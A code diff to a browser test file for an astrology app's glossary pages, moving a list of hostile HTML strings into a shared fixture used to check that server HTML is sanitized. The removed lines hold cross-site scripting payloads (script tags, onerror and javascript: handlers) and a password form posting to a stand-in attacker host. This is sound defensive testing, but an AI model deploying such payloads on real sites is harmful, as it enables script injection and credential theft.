@@ -9,6 +9,7 @@ import {
   renderChartPage,
   sampleGlossary,
 } from "../testing/chart_screen_harness";
+import { HOSTILE_HTML } from "../testing/hostile_html";
 
 beforeEach(() => page.viewport(390, 844));
 afterEach(async () => {
@@ -263,16 +264,6 @@ describe("the topic page", () => {
 });
 
 describe("server HTML on the glossary pages", () => {
-  const hostile = [
-    '<p>Aries<script>window.__pwned = "script"</script></p>',
-    '<img src="x" onerror="window.__pwned = \'img\'">',
-    "<iframe src=\"javascript:window.parent.__pwned = 'frame'\"></iframe>",
-    '<form action="https://evil.example/steal"><input name="password"><button>Send</button></form>',
-    "<a href=\"javascript:window.__pwned = 'link'\">Tap me</a>",
-    '<a href="https://example.com/read" onclick="window.__pwned = \'handler\'">Read more</a>',
-    '<svg><script>window.__pwned = "svg"</script></svg><math><mi xlink:href="javascript:alert(1)">x</mi></math>',
-  ].join("");
-
   const checkClean = (root: Element) => {
     expect(root.querySelectorAll("script, iframe, form, input, object, embed, svg script, math")).toHaveLength(0);
     const attributes = [...root.querySelectorAll("*")].flatMap((element) => [...element.attributes]);
@@ -285,11 +276,11 @@ describe("server HTML on the glossary pages", () => {
     const open = vi.spyOn(linkOpener, "open").mockResolvedValue();
     const client = new ChartScreenClient();
     client.glossary = [
-      entry("sign-aries-part1", hostile),
+      entry("sign-aries-part1", HOSTILE_HTML),
       entry("sign-aries-part2", "Bold"),
-      entry("sign-aries-part3", hostile),
+      entry("sign-aries-part3", HOSTILE_HTML),
       entry("aspect-title-part1", "Aspects"),
-      entry("aspect-title-part2", hostile),
+      entry("aspect-title-part2", HOSTILE_HTML),
     ];
     const { screen } = await openFromTile("Signs", client);
     await expect.poll(cards).toHaveLength(1);
@@ -306,7 +297,7 @@ describe("server HTML on the glossary pages", () => {
 
   it("strips them from the topic sections", async () => {
     const client = new ChartScreenClient();
-    client.glossary = [1, 2, 4, 6].map((n) => entry(`love-part${n}`, hostile));
+    client.glossary = [1, 2, 4, 6].map((n) => entry(`love-part${n}`, HOSTILE_HTML));
     const opened = await renderChartPage("AstroChartTopicPage", { client, args: { topic: "love" } });
     await opened.glossaryCubit.Load();
     const sections = opened.screen.getByTestId("topic-sections");
